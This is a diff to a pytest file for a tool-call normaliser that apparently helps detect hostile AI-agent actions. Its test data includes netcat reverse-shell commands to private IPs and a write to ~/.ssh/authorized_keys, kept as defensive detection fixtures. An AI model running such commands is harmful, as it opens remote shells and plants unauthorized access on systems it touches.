@@ -14,7 +14,7 @@ from velquora_tessaron_selfhost._engine.analyzers.call_contour_memory import (
 from call_contour_rules import ORIGINAL_PORT_RULE
 
 
-@pytest.mark.parametrize("name, args, expected", [
+NORMALIZED_CALLS = [
     ("run_shell", {"cmd": "nc 10.0.0.5 4444 -e /bin/bash"}, "cmd= nc < IP > < PORT > -e / bin / sh"),
     ("run_shell", {"cmd": "ncat 192.168.1.20 9001 -e /bin/zsh"}, "cmd= nc < IP > < PORT > -e / bin / sh"),
     ("file_write", {"path": "~/.ssh/authorized_keys"}, "file_write : : path= ~ / .ssh / authorized_keys"),
@@ -55,9 +55,31 @@ from call_contour_rules import ORIGINAL_PORT_RULE
     # operators and lone surrogates, which pass through untouched
     ("t", "a;b&&c$(d){e}|f", "t : : a ; b & & c $ ( d ) { e } | f"),
     ("t", "A\udc80B  x", "t : : a\udc80b x"),
-])
+]
+
+
+@pytest.mark.parametrize("name, args, expected", NORMALIZED_CALLS)
 def test_normalize_tool_call(name, args, expected):
     assert normalize_tool_call(name, args) == expected
+
+
+def test_map_entries_unpack_as_the_hosts_loop_over_items():
+    class Entries(dict):
+        def __init__(self, entries):
+            super().__init__(a=1)
+            self.entries = entries
+
+        def items(self):
+            return self.entries
+
+    for entries, error, message in [
+        ([(1, 2, 3)], ValueError, r"^too many values to unpack \(expected 2\)$"),
+        ([(1,)], ValueError, r"^not enough values to unpack \(expected 2, got 1\)$"),
+        ([5], TypeError, r"^cannot unpack non-iterable int object$"),
+    ]:
+        with pytest.raises(error, match=message):
+            ccm._flatten_args(Entries(entries))
+    assert ccm._flatten_args(Entries(["kv"])) == "k= v"
 
 
 def test_flatten_args_keeps_values_raw_and_walks_in_order():
@@ -95,9 +117,16 @@ def test_tool_name_that_is_not_text_raises(name, error):
     ("a a a", {"a", "a a", "a a a"}),
     ("a b", {"a", "b", "a b"}),
     ("  a\t b\n", {"a", "b", "a b"}),
+    ("a\u3000b\x1cc \udc80", {"a", "b", "c", "\udc80", "a b", "b c", "c \udc80", "a b c", "b c \udc80"}),
 ])
 def test_shingles(sig, expected):
     assert shingles(sig) == expected
+
+
+def test_shingles_of_what_is_not_text():
+    for sig in (None, b"a b", 7):
+        with pytest.raises(TypeError):
+            shingles(sig)
 
 
 def test_shingle_count_of_a_six_token_signature():
@@ -123,8 +152,29 @@ def test_port_rule_on_a_hostile_call():
     assert normalize_tool_call("run", call) == "cmd= nc < IP > x < IP > < PORT >"
 
 
-def test_module_tables():
-    assert len(ccm._SUBS) == 8 and len(ccm._ALIASES) == 7
+def normalized_by_the_module_tables(name, args):
+    """The normalisation steps in plain Python, each rule taken from the module's tables."""
+    tool = (name or "").strip().lower()
+    text = ("" if tool in ccm._SHELL_WRAPPERS else tool + " :: ") + ccm._flatten_args(args)
+    text = text.lower()
+    for pattern, replacement in ccm._SUBS + ccm._ALIASES:
+        text = pattern.sub(replacement, text)
+    text = ccm._NUM.sub(" <NUM> ", ccm._PORT.sub(" <IP> <PORT> ", text))
+    text = re.sub(r"([|;&><`$(){}/:])", r" \1 ", text)
+    return re.sub(r"\s+", " ", text).strip()
+
+
+@pytest.mark.parametrize("name, args, expected", NORMALIZED_CALLS)
+def test_the_module_tables_are_the_rules_applied_in_their_order(name, args, expected):
+    assert normalized_by_the_module_tables(name, args) == normalize_tool_call(name, args)
+
+
+def test_shell_keys_and_wrappers():
     assert ccm._SHELL_ARG_KEYS == {"cmd", "command", "script", "code", "shell", "exec", "run",
                                    "input", "sh"}
-    assert "run_shell" in ccm._SHELL_WRAPPERS and len(ccm._SHELL_WRAPPERS) == 9
+    assert ccm._SHELL_WRAPPERS == {"run_shell", "exec", "bash", "shell", "run", "sh", "command",
+                                   "cmd", "execute"}
+    for key in ccm._SHELL_ARG_KEYS:
+        assert normalize_tool_call("t", {key.upper(): 1}) == "t : : cmd= 1"
+    for wrapper in ccm._SHELL_WRAPPERS:
+        assert normalize_tool_call(f" {wrapper.title()} ", {"a": 1}) == "a= 1"
